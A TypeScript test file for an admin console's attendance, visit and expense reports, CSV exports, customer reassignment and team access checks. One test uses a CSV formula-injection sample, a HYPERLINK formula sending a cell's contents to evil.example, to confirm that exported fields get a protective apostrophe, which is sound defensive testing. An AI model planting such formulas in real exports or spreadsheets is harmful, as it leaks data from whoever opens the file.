/*
 * Tests the console's reports, customer reassignment, the day's view and evaluation scores by
 * sending requests to a test service. A test usually writes rows straight into the database, signs
 * in through `consoleAs`, and compares the answer with numbers worked out from those rows. The
 * expectations rest on the service's ready-made people: Mia Member and Tom Teammate belong to Lena
 * Leader's team, Olga Outsider to another leader's. The test clock stands on 2026-03-10, which
 * decides what counts as today.
 */
import { parse } from 'csv-parse/sync';
import { afterEach, beforeEach, describe, expect, test } from 'vitest';
import { customerOf, testService, type Person, type TestService } from '../../testing.js';
import { consoleAs, consolePost, securityLog, type ConsoleBody } from './testSupport.js';

/**
 * Replaced before each test and closed after it, so rows written by one test cannot change the
 * totals of another.
 */
let svc: TestService;
beforeEach(async () => {
  svc = await testService();
});
afterEach(async () => svc.close());

/** An IN at 09:00 company time (03:30 UTC) on each day, and an OUT at 18:00 unless `open`. */
async function attendance(person: Person, days: string[], open = false) {
  for (const d of days) {
    // Company time is five and a half hours ahead of UTC. The OUT time adds 9 × 3,600,000 ms,
    // which gives 12:30 UTC or 06:00 PM. An open row has a null OUT time and marker, but an empty
    // string as its OUT position.
    const inAt = Date.parse(`${d}T03:30:00Z`);
    await svc.db
      .insertInto('attendance')
      .values({
        uid: svc.uid[person],
        attend_date: d,
        in_at: inAt,
        in_geo: '12.9716,77.5946',
        in_marked_by: svc.uid[person],
        shiftid: null,
        out_at: open ? null : inAt + 9 * 3600_000,
        out_geo: open ? '' : '12.97,77.59',
        out_marked_by: open ? null : svc.uid.leader,
      })
      .execute();
  }
}

/**
 * The parts of a report answer that these tests read. Answers are cast to it unchecked, so a
 * missing field shows up in an expectation and not as a type error.
 */
interface Page {
  columns: { key: string; label: string; sortable: boolean }[];
  rows: Record<string, string | number>[];
  total: number;
}

describe('reports', () => {
  // Six rows in all: three for Mia, one still open for Tom, and two for Olga. The leader's team
  // therefore has four of them.
  beforeEach(async () => {
    await attendance('member', ['2026-03-02', '2026-03-03', '2026-03-04']);
    await attendance('teammate', ['2026-03-03'], true);
    await attendance('outsider', ['2026-03-03', '2026-03-04']);
  });

  test('a leader sees their own team only; an administrator everyone, or one team', async () => {
    const leader = await consoleAs(svc, 'leader');
    const team = (await leader('reports/attendance', { from: '2026-03-01', to: '2026-03-31' })).data as Page;
    expect(team.total).toBe(4);
    expect(new Set(team.rows.map((r) => r.member))).toEqual(new Set(['Mia Member', 'Tom Teammate']));
    // Asking for a person or team outside one's own must be refused with a message, not answered
    // with an empty page. The pattern covers the wording of both refusals.
    for (const body of [
      { member: String(svc.uid.outsider) },
      { team: String(svc.uid.otherLeader) },
    ] as ConsoleBody[]) {
      expect((await leader('reports/attendance', body)).message).toMatch(/not (in your team|yours)/);
    }
    const admin = await consoleAs(svc, 'admin');
    // No dates are posted, so this also shows that the default range reaches back to 2026-03-02.
    expect(((await admin('reports/attendance', {})).data as Page).total).toBe(6);
    const other = (await admin('reports/attendance', { team: String(svc.uid.otherLeader) })).data as Page;
    expect(other.rows.map((r) => r.member)).toEqual(['Olga Outsider', 'Olga Outsider']);
  });

  test('rows are sorted and paged by the service, newest day first by default', async () => {
    const admin = await consoleAs(svc, 'admin');
    // A page of 25 has room for all six rows, so the whole order can be compared at once.
    const first = (await admin('reports/attendance', { size: '25' })).data as Page;
    expect(first.rows.map((r) => r.day)).toEqual([
      '2026-03-04',
      '2026-03-04',
      '2026-03-03',
      '2026-03-03',
      '2026-03-03',
      '2026-03-02',
    ]);
    // Mia and Olga both have a row on the newest day with these same times and position, so the
    // check holds whichever of them comes first.
    expect(first.rows[0]).toMatchObject({
      in_time: '09:00 AM',
      out_time: '06:00 PM',
      in_position: '12.9716,77.5946',
    });
    // From and To on the same day still include that day, which has one row for each of the three
    // people.
    const byName = (
      await admin('reports/attendance', { sort: 'member', dir: 'asc', from: '2026-03-03', to: '2026-03-03' })
    ).data as Page;
    expect(byName.rows.map((r) => r.member)).toEqual(['Mia Member', 'Olga Outsider', 'Tom Teammate']);
    // Reading reports must leave the stored rows as they were.
    const all = await svc.db.selectFrom('attendance').select('att_id').execute();
    expect(all).toHaveLength(6);
  });

  test('the CSV holds exactly the filtered rows, with a byte order mark and quoted fields', async () => {
    // The text has a quote, a comma and a line break, the characters that force a CSV field to be
    // quoted.
    await svc.db
      .updateTable('attendance')
      .set({ late_reason: 'Bus "12", late\nagain' })
      .where('uid', '=', svc.uid.member)
      .execute();
    const leader = await consoleAs(svc, 'leader');
    // Leaves two of Mia's three rows, as 2026-03-02 falls outside the range.
    const filter = { from: '2026-03-03', to: '2026-03-04', member: String(svc.uid.member) };
    const page = (await leader('reports/attendance', filter)).data as Page;
    const res = await consolePost(svc, 'reports/attendance/csv', filter, leader.session);
    expect(res.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(res.headers['content-disposition']).toBe(
      'attachment; filename="attendance-2026-03-03-2026-03-04.csv"',
    );
    // Checked on the raw body, because the parser below strips the byte order mark.
    expect(res.body.startsWith('\uFEFFDay,Member,')).toBe(true);
    const [header, ...rows] = parse(res.body, { bom: true });
    expect(header).toEqual(page.columns.map((c) => c.label));
    // Builds each expected line from the table's rows in column order, so table and CSV cannot
    // drift apart unnoticed.
    expect(rows).toEqual(page.rows.map((r) => page.columns.map((c) => String(r[c.key]))));
    // Index 7 is the late reason, which must survive quoting and parsing unchanged.
    expect(rows.map((r) => r[7])).toEqual(['Bus "12", late\nagain', 'Bus "12", late\nagain']);
  });

  test('typed text that a spreadsheet would run gets a leading apostrophe; the service values stay', async () => {
    const link = '=HYPERLINK("http://evil.example/?d="&A1,"Details")';
    const cust = await customerOf(svc, 'member', link);
    // The typed fields begin with a plus, an at sign, a minus and a tab, and the customer's name
    // with an equals sign. The position also begins with a minus, but it is not typed text.
    await svc.db
      .insertInto('visits')
      .values({
        uid: svc.uid.member,
        cust_id: cust,
        visited_at: svc.clock.now.getTime(),
        geoloc: '-33.8688,-151.2093',
        saved_geoloc: '-33.8688,-151.2093',
        product_used: '+91 cement',
        current_supplier: '@Supplier',
        requirement1: '-5 units',
        remarks: '\tpaid; \rlater; plain - text',
        saved_at: svc.clock.now.getTime(),
      })
      .execute();
    const admin = await consoleAs(svc, 'admin');
    const res = await consolePost(svc, 'reports/requirements/csv', {}, admin.session);
    const [header, row]: string[][] = parse(res.body, { bom: true });
    // Finds a cell by its column label, so moving a column does not break the checks. An unknown
    // label gives index -1 and an undefined cell, which fails the expectation.
    const cell = (label: string) => row![header!.indexOf(label)];
    expect(cell('Customer')).toBe(`'${link}`);
    expect(cell('Product used')).toBe("'+91 cement");
    expect(cell('Current supplier')).toBe("'@Supplier");
    expect(cell('Requirements')).toBe("'-5 units");
    // One apostrophe goes in front; the carriage return and the minus further on stay as they are.
    expect(cell('Remarks')).toBe("'\tpaid; \rlater; plain - text");
    expect(cell('Member')).toBe('Mia Member');
    // Coordinates keep their leading minus without an apostrophe, unlike the typed `-5 units`
    // above.
    expect(cell('Position')).toBe('-33.8688,-151.2093');
    // The table shows the values as they are stored.
    expect(((await admin('reports/requirements')).data as Page).rows[0]).toMatchObject({
      customer: link,
      requirements: '-5 units',
    });
  });

  // Each case expects a part of the refusal message. 2026-02-30 has the right shape but is no real
  // day, and 2025-01-01 to 2026-03-01 spans 425 days counting both ends, over the limit of 400.
  // `in_position` is a real column, yet not one that can be sorted.
  test.each([
    [{ from: '2026-02-30' }, 'From is not a day'],
    [{ from: '2026-03-05', to: '2026-03-01' }, 'To is before From'],
    [{ from: '2025-01-01', to: '2026-03-01' }, 'at most 400 days'],
    [{ sort: 'in_position' }, 'cannot be sorted'],
    [{ sort: 'day', dir: 'up' }, 'Direction must be'],
    [{ size: '30' }, 'Page size must be'],
    [{ member: 'x' }, 'Member is not a valid id'],
  ])('a report request %j is refused', async (body, message) => {
    const admin = await consoleAs(svc, 'admin');
    expect((await admin('reports/attendance', body)).message).toContain(message);
  });

  test('members and signed-out callers get no report', async () => {
    // Signs in through the ordinary `login` call, so the member has a real session and is turned
    // away for the role.
    const login = await svc.call('login', { mobile: '7000000002', pass: 'correct horse' });
    const member = await consolePost(svc, 'reports/attendance/csv', {}, String(login.session_id));
    // A refused download is answered as JSON, not as a file. `error` means the session was found
    // but not allowed in, while `signed_out` means there was no session.
    expect(member.json()).toMatchObject({ status: 'error' });
    expect((await consolePost(svc, 'reports/visits')).json()).toMatchObject({ status: 'signed_out' });
  });
});

describe('every report answers for a leader', () => {
  test.each(['visits', 'requirements', 'expenses', 'expense_totals', 'evaluations', 'customers'])(
    '%s',
    async (name) => {
      const cust = await customerOf(svc, 'member', 'Zeta Metals');
      // Olga's customer is there to be left out: without the team filter the customers report
      // would count two.
      await customerOf(svc, 'outsider', 'Other Co');
      // The same rows are set up for every report name, and each report has to find exactly one
      // result in them. This schedule carries the expense, with its amount and `is_expense` set to
      // Y.
      await svc.db
        .insertInto('schedules')
        .values({
          uid: svc.uid.member,
          cust_id: cust,
          contact_person: 'Carl',
          contact_person_mobile: '9811111111',
          purpose: 'Demo',
          notes: '',
          v_date: '2026-03-10',
          v_time: '11:00',
          status: 'O',
          created_at: svc.clock.now.getTime(),
          rescheduled_from: null,
          visited_at: svc.clock.now.getTime(),
          distance: 12,
          amount: 150.5,
          is_expense: 'Y',
        })
        .execute();
      await svc.db
        .insertInto('visits')
        .values({
          uid: svc.uid.member,
          cust_id: cust,
          visited_at: svc.clock.now.getTime(),
          geoloc: '1,2',
          requirement1: 'Bolts',
          saved_at: svc.clock.now.getTime(),
        })
        .execute();
      await svc.db
        .insertInto('evaluations')
        .values({
          uid: svc.uid.member,
          added_by: svc.uid.leader,
          points: '["Punctuality"]',
          marking: 4,
          comments: 'Good',
          created_at: svc.clock.now.getTime(),
        })
        .execute();
      const leader = await consoleAs(svc, 'leader');
      const page = (await leader(`reports/${name}`, { from: '2026-03-01', to: '2026-03-31' })).data as Page;
      expect(page.total).toBe(1);
      expect(JSON.stringify(page.rows)).not.toContain('Other Co');
      const values = Object.values(page.rows[0]!).map(String);
      // One value per report that must equal a whole cell, since `toContain` on an array compares
      // complete elements. The stored 150.5 has to appear as `150.50`, and the JSON list of points
      // as plain `Punctuality`.
      const expected: Record<string, string> = {
        visits: 'Visited',
        requirements: 'Bolts',
        expenses: '150.50',
        expense_totals: '2026-03',
        evaluations: 'Punctuality',
        customers: 'Zeta Metals',
      };
      expect(values).toContain(expected[name]);
    },
  );
});

describe('customer reassignment', () => {
  test('a leader moves their team customers to a teammate, in one logged change', async () => {
    const a = await customerOf(svc, 'member', 'A Co');
    const b = await customerOf(svc, 'member', 'B Co');
    const leader = await consoleAs(svc, 'leader');
    const answer = await leader('customers/reassign', {
      cust_id: [String(a), String(b)],
      assign_to: String(svc.uid.teammate),
    });
    expect(answer.message).toBe('2 customers now assigned to Tom Teammate.');
    // Both customers should have the same assignee, so the order of the rows does not matter.
    const rows = await svc.db.selectFrom('customers').select('assign_to').execute();
    expect(rows.map((r) => r.assign_to)).toEqual([svc.uid.teammate, svc.uid.teammate]);
    // Two customers moved in one request leave a single log entry, under the leader's uid.
    expect((await securityLog(svc)).map((e) => [e.action, e.actor_uid])).toEqual([
      ['customers_reassigned', svc.uid.leader],
    ]);
  });

  test('nothing moves when one customer or the assignee is outside the team', async () => {
    const mine = await customerOf(svc, 'member', 'Mine');
    const theirs = await customerOf(svc, 'outsider', 'Theirs');
    const leader = await consoleAs(svc, 'leader');
    // One of the two ids is the team's own, so this shows that a partly allowed list is refused as
    // a whole.
    expect(
      (
        await leader('customers/reassign', {
          cust_id: [String(mine), String(theirs)],
          assign_to: String(svc.uid.teammate),
        })
      ).message,
    ).toMatch(/not yours/);
    // Here the customer is the team's own, so the refusal can only come from the assignee. A
    // single id is posted as a plain string instead of a list.
    expect(
      (await leader('customers/reassign', { cust_id: String(mine), assign_to: String(svc.uid.outsider) }))
        .message,
    ).toMatch(/not in your team/);
    expect((await leader('customers/reassign', { assign_to: String(svc.uid.teammate) })).message).toMatch(
      /at least one/,
    );
    const rows = await svc.db.selectFrom('customers').select(['cust_id', 'assign_to']).execute();
    expect(rows).toEqual([
      { cust_id: mine, assign_to: svc.uid.member },
      { cust_id: theirs, assign_to: svc.uid.outsider },
    ]);
    // Refused requests leave no entry in the log.
    expect(await securityLog(svc)).toEqual([]);
  });
});

describe('today', () => {
  test("the team's day: who is IN, OUT or not marked, late against the shift, and the last 30 days", async () => {
    const shift = await svc.db
      .insertInto('shifts')
      .values({ desc: 'Early', starttime: '07:00', compltime: '15:00', active: 1 })
      .returning('shiftid')
      .executeTakeFirstOrThrow();
    await attendance('member', ['2026-03-09', '2026-03-10']);
    await attendance('teammate', ['2026-03-10'], true);
    await attendance('outsider', ['2026-03-10'], true);
    // Only Tom gets the shift. His IN at 09:00 is late against the 07:00 start, while Mia's at the
    // same time is not, because her row has no shift.
    await svc.db
      .updateTable('attendance')
      .set({ shiftid: shift.shiftid })
      .where('uid', '=', svc.uid.teammate)
      .execute();
    const leader = await consoleAs(svc, 'leader');
    const t = (await leader('today')).data as {
      day: string;
      people: { name: string; state: string; late: boolean; in_time: string }[];
      chart: { day: string; attendance: number }[];
    };
    expect(t.day).toBe('2026-03-10');
    // The leader is listed along with the team. Having no row for the day, she shows as not
    // marked, with an empty time.
    expect(t.people.map((p) => [p.name, p.state, p.late, p.in_time])).toEqual([
      ['Lena Leader', 'Not marked', false, ''],
      ['Mia Member', 'OUT', false, '09:00 AM'],
      ['Tom Teammate', 'IN', true, '09:00 AM'],
    ]);
    // Only two days have rows, so days without attendance must be filled in to reach thirty.
    expect(t.chart).toHaveLength(30);
    // Olga is also IN on 2026-03-10, but the team's count stays at 2.
    expect(t.chart.slice(-2)).toEqual([
      { day: '2026-03-09', attendance: 1, visits: 0 },
      { day: '2026-03-10', attendance: 2, visits: 0 },
    ]);
  });
});

// On 2026-03-02 the marks 4 and 2 average 3. On 2026-03-05 only Mia's 5 counts; Olga's 1 would
// pull the average down to 3 if other teams were let in. Days without evaluations are left out of
// the answer, unlike in the chart of the last 30 days.
test('evaluation scores over time: the average of each day, within the team', async () => {
  // The times passed in are UTC, and 06:00 or 07:00 falls around midday in company time, so the
  // day is the same in both.
  const add = (person: Person, marking: number, at: string) =>
    svc.db
      .insertInto('evaluations')
      .values({
        uid: svc.uid[person],
        added_by: svc.uid.leader,
        points: '[]',
        marking,
        comments: '',
        created_at: Date.parse(at),
      })
      .execute();
  await add('member', 4, '2026-03-02T06:00:00Z');
  await add('teammate', 2, '2026-03-02T07:00:00Z');
  await add('member', 5, '2026-03-05T06:00:00Z');
  await add('outsider', 1, '2026-03-05T06:00:00Z');
  const leader = await consoleAs(svc, 'leader');
  expect((await leader('reports/evaluations/scores', { from: '2026-03-01', to: '2026-03-31' })).data).toEqual(
    [
      { day: '2026-03-02', average: 3, evaluations: 2 },
      { day: '2026-03-05', average: 5, evaluations: 1 },
    ],
  );
});
